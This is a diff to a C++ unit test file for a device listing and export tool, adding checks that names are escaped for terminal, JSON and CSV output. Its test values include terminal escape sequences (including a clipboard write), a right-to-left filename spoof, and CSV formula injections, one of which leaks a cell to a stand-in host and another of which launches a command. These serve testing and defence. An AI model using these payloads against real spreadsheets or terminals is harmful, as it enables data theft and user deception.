@@ -10,8 +10,10 @@
 
 #include "atomicfile.h"
 #include "datetime.h"
+#include "devicelisting.h"
 #include "ipv6.h"
 #include "makertable.h"
+#include "terminaltext.h"
 #include "testsupport.h"
 
 namespace brellion {
@@ -157,6 +159,58 @@ TEST_F(ExportTest, RowsHoldTheSameAsTheCSV)
                         "00-11-22-33-44-55|||no|10.0.0.9|"}));
 }
 
+struct TerminalCase {
+    const char* name;
+    std::string text;
+    // As the listing and the CSV write it, and as a JSON string.
+    std::string terminal;
+    std::string json;
+
+    friend void PrintTo(const TerminalCase& c, std::ostream* out) { *out << c.name; }
+};
+
+class TerminalTextTest : public testing::TestWithParam<TerminalCase> {};
+
+TEST_P(TerminalTextTest, HiddenCharactersNeverReachTheOutputRaw)
+{
+    EXPECT_EQ(TerminalSafe(GetParam().text), GetParam().terminal);
+    std::string json;
+    AppendJSONUTF8(json, GetParam().text);
+    EXPECT_EQ(json, GetParam().json);
+}
+
+INSTANTIATE_TEST_SUITE_P(Texts, TerminalTextTest,
+                         testing::Values(TerminalCase{"Plain", "kitchen-pi", "kitchen-pi", "\"kitchen-pi\""},
+                                         TerminalCase{"Utf8Kept", "K\u00fcche", "K\u00fcche", "\"K\u00fcche\""},
+                                         TerminalCase{"Escapes", "\x1b]52;c;eA==\a\x1b[2J", "?]52;c;eA==??[2J",
+                                                      "\"\\u001b]52;c;eA==\\u0007\\u001b[2J\""},
+                                         TerminalCase{"C1Control", "a\u009bb", "a?b", "\"a\\u009bb\""},
+                                         TerminalCase{"RightToLeftOverride", "Invoice\u202Efdp.exe", "Invoice?fdp.exe",
+                                                      "\"Invoice\\u202efdp.exe\""},
+                                         TerminalCase{"LineSeparator", "a\u2028b", "a?b", "\"a\\u2028b\""},
+                                         TerminalCase{"TagPastTheBasicPlane", "a\U000E0041", "a?",
+                                                      "\"a\\udb40\\udc41\""},
+                                         TerminalCase{"BrokenUtf8", "a\xff", "a?", "\"a\xef\xbf\xbd\""}),
+                         [](const auto& info) { return info.param.name; });
+
+// A name that turns text around or breaks it over lines keeps the listing's columns in line.
+TEST(DevicesTextTest, HiddenCharactersKeepTheColumns)
+{
+    std::vector<TDeviceListingRow> rows(2);
+    rows[0].MAC = "02-00-00-00-00-01";
+    rows[0].Name = "Invoice\u202Efdp.exe\u2028x";
+    rows[0].IPv4 = "198.51.100.1";
+    rows[1].MAC = "02-00-00-00-00-02";
+    rows[1].Name = "printer";
+    rows[1].IPv4 = "198.51.100.2";
+    const std::string text = DevicesText(rows);
+    EXPECT_EQ(std::count(text.begin(), text.end(), '\n'), 3) << text;
+    EXPECT_EQ(text.find("\u202E"), std::string::npos);
+    const std::size_t first = text.find("198.51.100.1") - text.find("02-00-00-00-00-01");
+    const std::size_t second = text.find("198.51.100.2") - text.find("02-00-00-00-00-02");
+    EXPECT_EQ(first, second) << text;
+}
+
 struct FormulaCase {
     const char* name;
     std::string text;
@@ -191,8 +245,8 @@ INSTANTIATE_TEST_SUITE_P(Fields, FormulaTest,
                                                      "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
                                          FormulaCase{"Plus", "+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
                                          FormulaCase{"At", "@SUM(1+1)*cmd", "'@SUM(1+1)*cmd"},
-                                         FormulaCase{"Minus", "-2+3", "'-2+3"}, FormulaCase{"Tab", "\t=1+2", "'\t=1+2"},
-                                         FormulaCase{"CarriageReturn", "\r=1+2", "\"'\r=1+2\""},
+                                         FormulaCase{"Minus", "-2+3", "'-2+3"}, FormulaCase{"Tab", "\t=1+2", "'?=1+2"},
+                                         FormulaCase{"CarriageReturn", "\r=1+2", "'?=1+2"},
                                          FormulaCase{"SignsFurtherOn", "a=b+c-d@e", "a=b+c-d@e"},
                                          FormulaCase{"BlankFirst", " =1+2", " =1+2"}),
                          [](const auto& info) { return info.param.name; });
